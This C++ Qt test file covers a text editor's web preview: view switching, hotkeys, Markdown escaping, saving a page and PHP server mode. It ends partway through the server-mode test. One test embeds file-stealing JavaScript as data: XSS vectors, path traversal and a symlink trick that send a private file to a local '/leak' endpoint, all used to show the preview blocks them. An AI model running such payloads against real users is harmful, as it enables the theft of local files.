// The web preview in the real program on a real display: the Code/Preview switch of
// document windows, the "&View" commands and their hotkeys, the page a preview shows for
// an HTML, Markdown or PHP document, the status-bar text of a hovered link, and a page
// saved from the preview's context menu through "Save as".
#include "App/tests/ProbeRun.h"

#include <QJsonDocument>
#include <QProcess>
#include <QSettings>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QtTest>

#include <sys/inotify.h>
#include <unistd.h>

// Drives the program through scripts of JSON steps and checks the replies, the files on disk, a
// server's log and the kernel's file events. Each test writes its documents to a temporary folder,
// builds the whole script, runs it once in a fresh AppSandbox and judges afterwards, so a step's
// index is what ties it to its reply. Small helpers build the steps and shorten the replies to
// lists that compare easily. Tests that show a page are skipped without DISPLAY, and two of them
// also when python3 or php is not installed.
class tst_PreviewProgram : public QObject
{
    Q_OBJECT

private slots:
    void switchAndPreview();
    void untrustedPagesStayInTheirFolder();
    void savePageThroughSaveAs();
    void serverMode();
    void classFinder();
    void classFinderFailure();
};

namespace {

// Without an argument the step just asks for the window's state. With one, the reply describes the
// state after the press: wb("Preview") is expected to answer with "Preview" checked.
QJsonObject wb(const QString &click = QString())
{
    return click.isEmpty() ? step(QStringLiteral("wb")) : step(QStringLiteral("wb"), {{QStringLiteral("click"), click}});
}

// Without a script the reply's "text" is the text of the page. With one it is the script's result,
// which is why the callers' scripts end in JSON.stringify.
QJsonObject web(const QString &url, const QString &script = QString())
{
    QJsonObject fields{{QStringLiteral("url"), url}};
    if (!script.isEmpty())
        fields[QStringLiteral("script")] = script;
    return step(QStringLiteral("web"), fields);
}

// The reply's "handled" tells whether the sequence was taken, which is how a test sees that a
// shortcut works.
QJsonObject keys(const QString &sequence)
{
    return step(QStringLiteral("keys"), {{QStringLiteral("keys"), sequence}});
}

// The view-mode actions of a "wb" result as "text" or "text*" when checked (HTML windows
// also carry "Live view", which tst_liveviewprogram covers).
QStringList switchOf(const QJsonObject &result)
{
    QStringList out;
    for (const QJsonValue &action : result.value(QStringLiteral("actions")).toArray()) {
        const QJsonObject object = action.toObject();
        // Leaving this entry out lets one expected list, "Code*" and "Preview", serve HTML windows
        // and the other previewable ones alike. A window without the switch gives an empty list.
        if (object.value(QStringLiteral("text")).toString() == QLatin1String("Live view"))
            continue;
        out << object.value(QStringLiteral("text")).toString()
                   + (object.value(QStringLiteral("checked")).toBool() ? QStringLiteral("*") : QString());
    }
    return out;
}

// Returned by value, so a test can add variables for its own run without changing those of the
// others.
QProcessEnvironment webEnvironment()
{
    return webPreviewEnvironment();
}

// Port 0 lets the system choose. The listener closes on return, which gives the number back for
// the server that the test starts next; a result of 0 means that listening failed, and callers
// check for it.
int freePort()
{
    QTcpServer server;
    return server.listen(QHostAddress::LocalHost, 0) ? server.serverPort() : 0;
}

// A server the test started takes connections on port.
bool accepts(int port)
{
    // The wait is short because callers poll this function with QTRY_VERIFY_WITH_TIMEOUT; a server
    // that is not up yet gives false and is asked again.
    QTcpSocket socket;
    socket.connectToHost(QHostAddress::LocalHost, quint16(port));
    return socket.waitForConnected(200);
}

} // namespace

// Takes one HTML document from Code to Preview and back, presses Preview twice with new text,
// closes and reopens it, and ends with a Markdown document. The whole script is recorded first, so
// the checks further down refer to steps by the indexes kept here.
void tst_PreviewProgram::switchAndPreview()
{
    if (qEnvironmentVariableIsEmpty("DISPLAY"))
        QSKIP("The preview needs a display");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString root = dir.path();
    const QString html = root + QStringLiteral("/site/index.html");
    QVERIFY(writeAll(html, "<p>first</p>\n"));
    // These files all hold the same content, so a difference in the switch between their windows
    // can come from the name alone.
    const QStringList others{QStringLiteral("site/style.css"), QStringLiteral("site/app.js"), QStringLiteral("site/readme.txt"),
                             QStringLiteral("site/data.xml"), QStringLiteral("site/sheet.xsl"), QStringLiteral("site/page.php"),
                             QStringLiteral("site/notes.markdown")};
    for (const QString &name : others)
        QVERIFY(writeAll(root + QLatin1Char('/') + name, "x\n"));
    const QString md = root + QStringLiteral("/site/doc.md");
    // Text that is easily damaged on its way into a page: "${1+1}" would turn into 2 inside a
    // JavaScript template string, a lone backslash would be taken as an escape, and "</script>"
    // would end a script element early. The heading after it shows that the rest of the document
    // still arrives.
    QVERIFY(writeAll(md, "Text with `${1+1}` and a back\\slash and linkappjs.\n\n</script>\n\n# After\n"));

    const QString fileUrl = QUrl::fromLocalFile(html).url();
    const QString link = QStringLiteral("http://example.test/next");
    QJsonArray script;
    // Returns the index of the step just added, the number resultAt needs later: the first open
    // gets 0 and the wb after it 1.
    const auto add = [&script](const QJsonObject &one) {
        script.append(one);
        return script.size() - 1;
    };
    // Both lists hold pairs, the index of an open followed by that of its wb. The order within a
    // chain matters, because the window must exist before it is asked about; since C++17 the
    // operands of << are evaluated from left to right.
    QList<int> previewable;
    QList<int> plain;
    previewable << add(open(html, QStringLiteral("h"))) << add(wb());
    plain << add(open(root + QStringLiteral("/site/style.css"), QStringLiteral("c"))) << add(wb());
    add(waitMs(500));
    // Asked at this point because the style sheet is still the document opened last; after the
    // next previewable file the commands would be judged for another window.
    const int disabled = add(menuCommand(QStringLiteral("View"), QStringLiteral("Next view mode")));
    plain << add(open(root + QStringLiteral("/site/app.js"), QStringLiteral("j"))) << add(wb());
    plain << add(open(root + QStringLiteral("/site/readme.txt"), QStringLiteral("t"))) << add(wb());
    previewable << add(open(root + QStringLiteral("/site/data.xml"), QStringLiteral("x"))) << add(wb());
    previewable << add(open(root + QStringLiteral("/site/sheet.xsl"), QStringLiteral("s"))) << add(wb());
    previewable << add(open(root + QStringLiteral("/site/page.php"), QStringLiteral("p"))) << add(wb());
    previewable << add(open(root + QStringLiteral("/site/notes.markdown"), QStringLiteral("n"))) << add(wb());
    // The opens above left another window in front, and the keys that follow go to the active one.
    add(onDoc(QStringLiteral("activate"), QStringLiteral("h")));
    // This changes the text in the editor; the file still holds "first" until the switch to
    // Preview saves it. The red background gives the later "painted" check a colour to find on the
    // screen.
    add(setLine(QStringLiteral("h"), 0,
                QStringLiteral("<body style=\"background:#ff0000\"><p>changed</p><a href=\"%1\">a link</a>").arg(link)));
    const int toPreview = add(keys(QStringLiteral("Alt+Right")));
    const int shownAt = add(web(QStringLiteral("index.html")));
    // Hovered while the preview shows, so that the "status" step after the switch to Code can tell
    // that the link's address has gone.
    const int hovered = add(step(QStringLiteral("hoverWeb"), {{QStringLiteral("selector"), QStringLiteral("a")}}));
    const int toCode = add(keys(QStringLiteral("Alt+Left")));
    const int codeSwitch = add(wb());
    const int statusAfter = add(step(QStringLiteral("status")));
    // Each edit brings a new word, "changed", "second" or "third", so the text of a page tells
    // which save it was built from.
    add(setLine(QStringLiteral("h"), 0, QStringLiteral("<p>second</p>")));
    const int pressed = add(wb(QStringLiteral("Preview")));
    const int second = add(web(QStringLiteral("index.html")));
    // Edited while the preview is in front: the press that follows finds Preview already checked
    // and must still save and load again.
    add(setLine(QStringLiteral("h"), 0, QStringLiteral("<p>third</p>")));
    add(wb(QStringLiteral("Preview")));
    const int third = add(web(QStringLiteral("index.html")));
    add(closeDocs({QStringLiteral("h")}));
    // Opened under a new name, since "h" belonged to the closed window.
    add(open(html, QStringLiteral("h2")));
    const int reopened = add(wb());
    add(open(md, QStringLiteral("m")));
    add(keys(QStringLiteral("Alt+Right")));
    // A Markdown preview loads a generated page, so the step waits for that name and not for
    // doc.md. The script gives an empty string for a missing element rather than throwing, so a
    // failed comparison shows which part is absent.
    const int markdown = add(web(QStringLiteral("mdtetemp.html"),
            QStringLiteral("JSON.stringify([document.querySelector('h1') ? document.querySelector('h1').textContent : '',"
                           "document.querySelector('code') ? document.querySelector('code').textContent : '',"
                           "document.body.innerText.indexOf('linkappjs') >= 0])")));
    AppSandbox box;
    QVERIFY(box.isValid());
    const SRun run = runSteps(box, script, {}, {}, {}, webEnvironment());
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    QCOMPARE(run.probe.value(QStringLiteral("platform")).toString(), QStringLiteral("xcb"));
    // Run before the detailed checks: a failed step lacks its fields, and a missing field reads as
    // an empty string or false, which some of those checks expect.
    for (int i = 0; i < script.size(); ++i)
        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")),
                 qPrintable(QString::number(i) + QLatin1Char(' ') + resultAt(run, i).value(QStringLiteral("error")).toString()));

    // Windows of previewable documents get the switch, in Code; the others none.
    const QStringList fresh{QStringLiteral("Code*"), QStringLiteral("Preview")};
    // Starting at 1 in steps of 2 picks the wb replies out of the pairs: places 1, 3, 5, 7 and 9
    // for the five previewable documents.
    for (int i = 1; i < previewable.size(); i += 2) {
        QCOMPARE(switchOf(resultAt(run, previewable.at(i))), fresh);
        QVERIFY(resultAt(run, previewable.at(i)).value(QStringLiteral("shown")).toBool());
    }
    for (int i = 1; i < plain.size(); i += 2) {
        QCOMPARE(switchOf(resultAt(run, plain.at(i))), QStringList());
        QVERIFY(!resultAt(run, plain.at(i)).value(QStringLiteral("shown")).toBool());
    }
    // The commands are there but disabled on a style sheet.
    QVERIFY(resultAt(run, disabled).value(QStringLiteral("found")).toBool());
    QVERIFY(!resultAt(run, disabled).value(QStringLiteral("enabled")).toBool());

    // Alt+Right saved the edit and shows the file.
    QVERIFY(resultAt(run, toPreview).value(QStringLiteral("handled")).toBool());
    const QJsonObject shown = resultAt(run, shownAt);
    QVERIFY(shown.value(QStringLiteral("loaded")).toBool());
    QVERIFY2(shown.value(QStringLiteral("href")).toString().startsWith(QLatin1String("tessel-preview://")),
             qPrintable(shown.value(QStringLiteral("href")).toString()));
    QVERIFY(shown.value(QStringLiteral("href")).toString().endsWith(QLatin1String("/index.html")));
    // The address box names the document's own file, although the page is loaded under a different
    // scheme.
    QCOMPARE(shown.value(QStringLiteral("address")).toString(), fileUrl);
    QVERIFY(shown.value(QStringLiteral("text")).toString().contains(QStringLiteral("changed")));
    // The page is on the screen, not only loaded.
    QCOMPARE(shown.value(QStringLiteral("painted")).toString(), QStringLiteral("#ff0000"));
    // The hovered link's address shows in the status bar, and goes with the switch to Code.
    QCOMPARE(resultAt(run, hovered).value(QStringLiteral("status")).toString(), link);
    QVERIFY(resultAt(run, toCode).value(QStringLiteral("handled")).toBool());
    QCOMPARE(switchOf(resultAt(run, codeSwitch)), fresh);
    QCOMPARE(resultAt(run, codeSwitch).value(QStringLiteral("top")).toString(), QString());
    // The step that first read the page also noted the status text, before the link was hovered.
    // That text must return; the next check rules out that both were the link's address.
    QCOMPARE(resultAt(run, statusAfter).value(QStringLiteral("status")).toString(), shown.value(QStringLiteral("status")).toString());
    QVERIFY(resultAt(run, statusAfter).value(QStringLiteral("status")).toString() != link);

    // "Preview" saves and rebuilds, also while the preview shows.
    QCOMPARE(switchOf(resultAt(run, pressed)), (QStringList{QStringLiteral("Code"), QStringLiteral("Preview*")}));
    // "top" names the class of the view lying over the editor and is empty while the code shows.
    QCOMPARE(resultAt(run, pressed).value(QStringLiteral("top")).toString(), QStringLiteral("TE::Glance::CBrowserView"));
    QVERIFY(resultAt(run, second).value(QStringLiteral("text")).toString().contains(QStringLiteral("second")));
    QVERIFY(resultAt(run, third).value(QStringLiteral("text")).toString().contains(QStringLiteral("third")));
    // The page could have been built from the editor's text alone; this shows that the last edit
    // reached the disk.
    QVERIFY(readAll(html).startsWith("<p>third</p>"));

    // A new window on the same file starts in Code.
    QCOMPARE(switchOf(resultAt(run, reopened)), fresh);
    QCOMPARE(resultAt(run, reopened).value(QStringLiteral("top")).toString(), QString());

    // Markdown: the template's page, with the text kept as written.
    const QJsonObject page = resultAt(run, markdown);
    QVERIFY(page.value(QStringLiteral("loaded")).toBool());
    const QJsonArray found = QJsonDocument::fromJson(page.value(QStringLiteral("text")).toString().toUtf8()).array();
    QCOMPARE(found.at(0).toString(), QStringLiteral("After"));
    QCOMPARE(found.at(1).toString(), QStringLiteral("${1+1}"));
    QVERIFY(found.at(2).toBool());
    QCOMPARE(page.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(md).url());
    // The generated file is also read as bytes, because a page's text does not tell how characters
    // were escaped in the source. No script element may be in it, neither from the document nor
    // from the template.
    const QByteArray written = readAll(box.userDataDir() + QStringLiteral("/mdtetemp.html"));
    QVERIFY2(written.contains("<code>${1+1}</code> and a back\\slash"), written.constData());
    QVERIFY2(written.contains("&lt;/script&gt;") && !written.contains("<script"), written.constData());

    // The "&View" menu: a separator and the two commands with Alt+Right and Alt+Left,
    // after the frame's own entries there.
    QJsonArray view;
    for (const QJsonValue &menu : run.probe.value(QStringLiteral("menus")).toArray()) {
        if (menu.toObject().value(QStringLiteral("text")).toString() == QLatin1String("&View"))
            view = menu.toObject().value(QStringLiteral("items")).toArray();
    }
    const QStringList entries = titles(view);
    const int next = entries.indexOf(QStringLiteral("Next view mode"));
    // The entry must not come first, as the separator before it is looked up at next - 1; the test
    // also fails on -1, which indexOf gives for a missing entry.
    QVERIFY2(next > 0, qPrintable(entries.join(QLatin1Char('|'))));
    QCOMPARE(entries.value(next - 1), QStringLiteral("-"));
    QCOMPARE(entries.value(next + 1), QStringLiteral("Previous view mode"));
    QCOMPARE(entry(view, QStringLiteral("Next view mode")).value(QStringLiteral("shortcut")).toString(), QStringLiteral("Alt+Right"));
    QCOMPARE(entry(view, QStringLiteral("Previous view mode")).value(QStringLiteral("shortcut")).toString(), QStringLiteral("Alt+Left"));
}

namespace {

// Opens of the watched files, seen by the kernel: whoever opens them, the test learns of it.
class COpenWatch
{
public:
    // Non-blocking, so Opened can read until nothing is left instead of waiting for an event. If
    // the kernel gives no descriptor, m_fd is -1: Watch then returns false and the destructor has
    // nothing to close.
    COpenWatch() : m_fd(::inotify_init1(IN_NONBLOCK)) {}
    ~COpenWatch()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    bool Watch(const QString &path)
    {
        // The watch belongs to the file and not to the name used here, so an open through a
        // symbolic link to it is reported too.
        const int wd = ::inotify_add_watch(m_fd, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
        if (wd < 0)
            return false;
        // Events carry just the watch number; this map leads from it back to the path.
        m_paths[wd] = path;
        return true;
    }
    // The watched paths opened or read since the last call.
    QStringList Opened()
    {
        // Reading takes the events off the kernel's queue, so a second call reports later ones
        // only. A path is listed once, however often it was opened.
        QStringList out;
        // The bytes are read in place as inotify_event, so the buffer needs the alignment of that
        // type.
        alignas(inotify_event) char buffer[4096];
        for (;;) {
            const ssize_t got = ::read(m_fd, buffer, sizeof buffer);
            // An empty queue makes the non-blocking read return -1, which is the normal end of the
            // loop.
            if (got <= 0)
                break;
            for (ssize_t at = 0; at < got;) {
                const auto *event = reinterpret_cast<const inotify_event *>(buffer + at);
                if (!out.contains(m_paths.value(event->wd)))
                    out << m_paths.value(event->wd);
                // Events are of variable size: a header, then len bytes of name. For a watched
                // file itself len is 0, so two events of 16 bytes lie at 0 and 16 and the loop
                // ends at 32.
                at += ssize_t(sizeof(inotify_event) + event->len);
            }
        }
        return out;
    }

private:
    int m_fd;
    QMap<int, QString> m_paths;
};

} // namespace

// Takes evidence from three sides: what each page says of itself, which requests reach a local
// server, and which files the kernel saw opened. The last two do not depend on what the program
// reports.
void tst_PreviewProgram::untrustedPagesStayInTheirFolder()
{
    // A README and a page from somewhere try to send a file of the user's to a server.
    // The Markdown page runs nothing and shows the HTML it holds as text; the HTML page's
    // script runs and reads its own folder, and nothing outside it.
    if (qEnvironmentVariableIsEmpty("DISPLAY"))
        QSKIP("The preview needs a display");
    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
        QSKIP("python3 is not installed");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    // Links in the temporary folder's own path are resolved, so that the paths and URLs built from
    // it have one spelling.
    const QString root = QFileInfo(dir.path()).canonicalFilePath();
    const QString secret = root + QStringLiteral("/private/secret.txt");
    QVERIFY(writeAll(secret, "secret-local-data"));
    const QString own = root + QStringLiteral("/site/data.txt");
    QVERIFY(writeAll(own, "own-folder-data"));
    // A name inside the page's folder that leads to the file outside it; judging by the name alone
    // would let it through.
    QVERIFY(QFile::link(secret, root + QStringLiteral("/site/link.txt")));
    // The picture need not be valid, because the request for it in the server's log is what
    // counts.
    QVERIFY(writeAll(root + QStringLiteral("/www/badge.png"), "not really a picture"));

    const int port = freePort();
    QVERIFY(port > 0);
    QProcess server;
    // Python's http.server logs its requests to standard error; merged, they arrive through the
    // same readAll as the rest.
    server.setProcessChannelMode(QProcess::MergedChannels);
    // "-u" keeps Python from holding back output, so the log can be followed while the server
    // runs. It serves just the www folder, so the private file cannot be fetched through it.
    server.start(QStringLiteral("python3"), {QStringLiteral("-u"), QStringLiteral("-m"), QStringLiteral("http.server"),
                                            QStringLiteral("--bind"), QStringLiteral("127.0.0.1"),
                                            QStringLiteral("--directory"), root + QStringLiteral("/www"),
                                            QString::number(port)});
    QVERIFY(server.waitForStarted());
    // A started process is not yet a listening one, and a page loaded too early would leave
    // nothing in the log.
    QTRY_VERIFY_WITH_TIMEOUT(accepts(port), 10000);
    const QString base = QStringLiteral("http://127.0.0.1:%1").arg(port);
    const QString secretUrl = QUrl::fromLocalFile(secret).url();
    // The request is synchronous (the false), so the text read is there when the next statement
    // puts it into an address. A read that worked would show in the log as "GET /leak?" and the
    // content.
    const QString steal = QStringLiteral("var x=new XMLHttpRequest();x.open('GET','%1',false);x.send();"
                                         "new Image().src='%2/leak?'+x.responseText;")
                              .arg(secretUrl, base);

    const QString md = root + QStringLiteral("/site/a.md");
    // The same script is placed in an event handler, a script element and a link, beside a picture
    // from outside the folder and one from the server. Passing both values to a single arg call
    // matters: a percent sign followed by a digit inside the first is then not taken as a place
    // marker.
    QVERIFY(writeAll(md, QStringLiteral("# Read me\n\nSome *text*.\n\n```\nif (a < b) { run(); }\n```\n\n"
                                        "<img src=x onerror=\"%1\">\n\n"
                                        "<script>%1</script>\n\n"
                                        "[click](javascript:%1)\n\n"
                                        "![picture](../private/secret.txt)\n\n"
                                        "![badge](%2/badge.png)\n")
                             .arg(steal, base)
                             .toUtf8()));
    const QString html = root + QStringLiteral("/site/page.html");
    // read() gives an empty string on an exception or a failing status; status 0 counts as
    // success, as replies outside HTTP may carry no code. The outside file is tried by full
    // address, by a path upwards and through the link, then once more with fetch. The "/own"
    // request is a control: it shows that this page can reach the server, so a missing "/leak"
    // means something.
    QVERIFY(writeAll(html, QStringLiteral(
        "<html><body><h1>Own page</h1><p id=\"own\">waiting</p><p id=\"outside\">waiting</p>\n<script>\n"
        "function read(u) { try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send();"
        " return x.status == 200 || x.status == 0 ? x.responseText : ''; } catch (e) { return ''; } }\n"
        "var mine = read('data.txt');\n"
        "document.getElementById('own').textContent = mine || 'none';\n"
        "new Image().src = '%2/own?' + encodeURIComponent(mine);\n"
        "var got = [read('%1'), read('../private/secret.txt'), read('link.txt')].join('');\n"
        "document.getElementById('outside').textContent = got || 'none';\n"
        "if (got) new Image().src = '%2/leak?' + encodeURIComponent(got);\n"
        "fetch('%1').then(function (r) { return r.text(); })"
        ".then(function (t) { new Image().src = '%2/leak?' + t; }, function () {});\n"
        "</script></body></html>\n").arg(secretUrl, base).toUtf8()));

    // Created after the files are written, since writing opens them too and would be counted.
    COpenWatch opens;
    QVERIFY(opens.Watch(secret));
    QVERIFY(opens.Watch(own));

    // The numbers at the line ends are the indexes used with resultAt below, so a step put in
    // between shifts them. The "settle" fields leave time for requests that a page makes after
    // loading.
    const QJsonArray script{
        open(md, QStringLiteral("m")),                                                            // 0
        keys(QStringLiteral("Alt+Right")),                                                        // 1
        step(QStringLiteral("web"), {{QStringLiteral("url"), QStringLiteral("mdtetemp.html")},
                                     {QStringLiteral("settle"), 1500},
                                     {QStringLiteral("script"), QStringLiteral(
            "JSON.stringify([document.querySelector('h1') ? document.querySelector('h1').textContent : '',"
            "document.querySelector('pre code') ? document.querySelector('pre code').textContent : '',"
            "document.querySelectorAll('img[onerror], script, [href^=\"javascript\"]').length,"
            "document.body.innerText.indexOf('<img src=x onerror=') >= 0,"
            "Array.prototype.map.call(document.querySelectorAll('img'), function (i) { return i.getAttribute('src'); })])")}}), // 2
        open(html, QStringLiteral("h")),                                                          // 3
        keys(QStringLiteral("Alt+Right")),                                                        // 4
        step(QStringLiteral("web"), {{QStringLiteral("url"), QStringLiteral("page.html")},
                                     {QStringLiteral("settle"), 1500},
                                     {QStringLiteral("script"), QStringLiteral(
            "JSON.stringify([document.getElementById('own').textContent,"
            "document.getElementById('outside').textContent])")}}),                                // 5
    };
    AppSandbox box;
    QVERIFY(box.isValid());
    const SRun run = runSteps(box, script, {}, {}, {}, webEnvironment());
    // What reached the server, once the badge the Markdown page shows and the HTML page's
    // own report have come.
    QByteArray log;
    // readAll empties the process's buffer, so the output is collected in log. The append stands
    // in the first operand, which makes both searches see the newest lines on each try.
    QTRY_VERIFY_WITH_TIMEOUT((log += server.readAll()).contains("GET /own?") && log.contains("GET /badge.png"), 20000);
    // Stopped first and read once more afterwards, so that the search for "/leak" covers the whole
    // log, not just what had come when the two awaited lines appeared.
    server.terminate();
    server.waitForFinished(5000);
    log += server.readAll();
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    for (int i = 0; i < script.size(); ++i)
        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")), qPrintable(QString::number(i)));

    // The Markdown page: headings and code shown, the document's HTML as its text, no
    // element that could run anything, and no script of the page at all.
    const QJsonObject page = resultAt(run, 2);
    QVERIFY(page.value(QStringLiteral("loaded")).toBool());
    QVERIFY(!page.value(QStringLiteral("javascript")).toBool());
    const QJsonArray found = QJsonDocument::fromJson(page.value(QStringLiteral("text")).toString().toUtf8()).array();
    QCOMPARE(found.at(0).toString(), QStringLiteral("Read me"));
    QCOMPARE(found.at(1).toString(), QStringLiteral("if (a < b) { run(); }\n"));
    // The default of -1 keeps a missing or unreadable element from passing as the expected 0.
    QCOMPARE(found.at(2).toInt(-1), 0);
    QVERIFY(found.at(3).toBool());
    // Its pictures are asked for; the one outside the document's folder is not read.
    QCOMPARE(found.at(4).toArray(), (QJsonArray{QStringLiteral("../private/secret.txt"), base + QStringLiteral("/badge.png")}));
    QCOMPARE(page.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(md).url());

    // The HTML page: its script ran and read the file beside it, and none outside.
    const QJsonObject shown = resultAt(run, 5);
    QVERIFY(shown.value(QStringLiteral("loaded")).toBool());
    QVERIFY(shown.value(QStringLiteral("javascript")).toBool());
    const QJsonArray read = QJsonDocument::fromJson(shown.value(QStringLiteral("text")).toString().toUtf8()).array();
    QCOMPARE(read.at(0).toString(), QStringLiteral("own-folder-data"));
    QCOMPARE(read.at(1).toString(), QStringLiteral("none"));
    QCOMPARE(shown.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(html).url());

    // The pages' scheme was known to the engine before its first page.
    QVERIFY2(!run.stderrText.contains("registerScheme") && !run.stderrText.contains("Too late"),
             run.stderrText.right(3000).constData());
    // The data holds letters and hyphens only, which encodeURIComponent leaves alone, so it stands
    // in the log as written in the file.
    QVERIFY2(log.contains("GET /own?own-folder-data"), log.constData());
    QVERIFY2(!log.contains("/leak"), log.constData());
    const QStringList opened = opens.Opened();
    // Shows first that the watch works at all; without an expected open, the absence of the
    // private file would prove nothing.
    QVERIFY2(opened.contains(own), qPrintable(opened.join(QLatin1Char(' '))));
    QVERIFY2(!opened.contains(secret), qPrintable(opened.join(QLatin1Char(' '))));
}

// Saves the shown page to a file and compares three things: what the step reports, the bytes on
// disk and the untouched source document.
void tst_PreviewProgram::savePageThroughSaveAs()
{
    if (qEnvironmentVariableIsEmpty("DISPLAY"))
        QSKIP("The preview needs a display");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString html = dir.path() + QStringLiteral("/site/index.html");
    const QByteArray source = "<html><body><h1>Kept heading</h1><p>saved-marker-5e1</p></body></html>\n";
    QVERIFY(writeAll(html, source));
    // A folder of its own for the copy, so that a listing at the end shows anything written next
    // to it.
    const QString target = dir.path() + QStringLiteral("/elsewhere/copy.html");
    QVERIFY(QDir().mkpath(QFileInfo(target).path()));
    QJsonArray script;
    script.append(open(html, QStringLiteral("h")));
    script.append(keys(QStringLiteral("Alt+Right")));
    script.append(web(QStringLiteral("index.html")));
    script.append(step(QStringLiteral("savePage"), {{QStringLiteral("file"), target},
                                                    {QStringLiteral("contains"), QStringLiteral("saved-marker-5e1")}}));
    AppSandbox box;
    QVERIFY(box.isValid());
    // The "choosers" entry is the answer prepared for the file dialog. The questions really asked
    // come back under the same name in run.docs.
    const SRun run = runSteps(box, script, {}, {{QStringLiteral("choosers"), QJsonArray{target}}}, {}, webEnvironment());
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    QVERIFY(resultAt(run, 2).value(QStringLiteral("loaded")).toBool());
    const QJsonObject saved = resultAt(run, 3);
    // The full reply is printed when a check fails, since a single false does not tell which stage
    // went wrong.
    const QString report = QString::fromUtf8(QJsonDocument(saved).toJson());
    QVERIFY2(saved.value(QStringLiteral("menu")).toBool(), qPrintable(report));
    QVERIFY2(saved.value(QStringLiteral("saveEntry")).toBool(), qPrintable(report));
    // "Save as" was asked once, proposing the page's own name.
    const QJsonArray asked = run.docs.value(QStringLiteral("choosers")).toArray();
    QCOMPARE(asked.size(), 1);
    QCOMPARE(asked[0].toObject().value(QStringLiteral("caption")).toString(), QStringLiteral("Save as"));
    QCOMPARE(QFileInfo(asked[0].toObject().value(QStringLiteral("start")).toString()).fileName(),
             QStringLiteral("index.html"));
    // The chosen file holds the page; the document is as it was, and nothing else is
    // written beside the copy.
    const QString text = saved.value(QStringLiteral("text")).toString();
    QVERIFY2(text.contains(QStringLiteral("saved-marker-5e1")) && text.contains(QStringLiteral("Kept heading")),
             qPrintable(report));
    // The copy is compared with the text the step read and not with the source, as a browser may
    // write the markup in its own way; of the source, just the marker and the heading are
    // required.
    QCOMPARE(readAll(target), QByteArray(text.toUtf8()));
    QCOMPARE(readAll(html), source);
    // Hidden files are listed too, so a leftover whose name begins with a dot would also be found.
    QCOMPARE(QDir(QFileInfo(target).path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("copy.html")});
}

// Compares a page run by a PHP server with the same file shown directly, and then tries a file
// that the server does not hold.
void tst_PreviewProgram::serverMode()
{
    if (qEnvironmentVariableIsEmpty("DISPLAY"))
        QSKIP("The preview needs a display");
    if (QStandardPaths::findExecutable(QStringLiteral("php")).isEmpty())
        QSKIP("php-cli is not installed");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString www = dir.path() + QStringLiteral("/www");
    // The source contains "6*7" but not 42, so 42 on the page shows that the script ran.
    QVERIFY(writeAll(www + QStringLiteral("/calc.php"), "<?php echo 6*7;\n"));
    const QString outside = dir.path() + QStringLiteral("/elsewhere/sub/x.php");
    QVERIFY(writeAll(outside, "<?php echo 'never';\n"));
    const int port = freePort();
    QVERIFY(port > 0);
    QProcess php;
    // PHP's built-in server, with www as its root: www/calc.php is served as /calc.php.
    php.start(QStringLiteral("php"), {QStringLiteral("-S"), QStringLiteral("127.0.0.1:%1").arg(port),
                                      QStringLiteral("-t"), www});
    QVERIFY(php.waitForStarted());
    QTRY_VERIFY_WITH_TIMEOUT(accepts(port), 10000);

    AppSandbox box;
    QVERIFY(box.isValid());
    {
        QDir().mkpath(QFileInfo(box.configFile()).path());
        // The enclosing block ends this object's life, which writes the file before the program
        // starts.
        QSettings stored(box.configFile(), QSettings::IniFormat);
        stored.setValue(QStringLiteral("Variables/stepper_url"), QStringLiteral("127.0.0.1:%1").arg(port));
        stored.setValue(QStringLiteral("Variables/stepper_www"), www);
    }
    const QString served = QStringLiteral("http://127.0.0.1:%1/calc.php").arg(port);
    // Step 3 edits the document to 7*7 before the server button is pressed twice. Steps 5 and 11
    // name no page and get a time limit, because no ordinary page load can be counted on there.
    const QJsonArray script{
        open(www + QStringLiteral("/calc.php"), QStringLiteral("p")),             // 0
        keys(QStringLiteral("Alt+Right")),                                         // 1
        web(QStringLiteral("calc.php")),                                           // 2
        setLine(QStringLiteral("p"), 0, QStringLiteral("<?php echo 7*7;")),        // 3
        step(QStringLiteral("webButton"), {{QStringLiteral("tip"), QStringLiteral("http://")}}), // 4
        step(QStringLiteral("web"), {{QStringLiteral("timeout"), 3000}}),          // 5
        step(QStringLiteral("webButton"), {{QStringLiteral("tip"), QStringLiteral("http://")}}), // 6
        web(QStringLiteral("calc.php")),                                           // 7
        open(outside, QStringLiteral("o")),                                        // 8
        setLine(QStringLiteral("o"), 0, QStringLiteral("<?php echo 'edited';")),   // 9
        keys(QStringLiteral("Alt+Right")),                                         // 10
        step(QStringLiteral("web"), {{QStringLiteral("timeout"), 3000}}),          // 11
    };
    const SRun run = runSteps(box, script, {}, {}, {}, webEnvironment());
    // The server has done its work once the run is over, so it is stopped before a failing check
    // can leave the function.
    php.terminate();
    php.waitForFinished(5000);
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    for (int i = 0; i < script.size(); ++i)
        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")), qPrintable(QString::number(i)));

    // Through the configured server the page is the script's output.
    QCOMPARE(resultAt(run, 2).value(QStringLiteral("href")).toString(), served);
    QCOMPARE(resultAt(run, 2).value(QStringLiteral("text")).toString().trimmed(), QStringLiteral("42"));
    // The server button switches to the file and back, saving nothing.
    QVERIFY(resultAt(run, 4).value(QStringLiteral("clicked")).toBool());
    // (A browser offers a PHP file as a download: the address box tells what was asked.)
    QCOMPARE(resultAt(run, 5).value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(www + QStringLiteral("/calc.php")).url());
    QCOMPARE(resultAt(run, 7).value(QStringLiteral("href")).toString(), served);
    // Still 42: had the button saved the edit of step 3, the server would now answer 49.
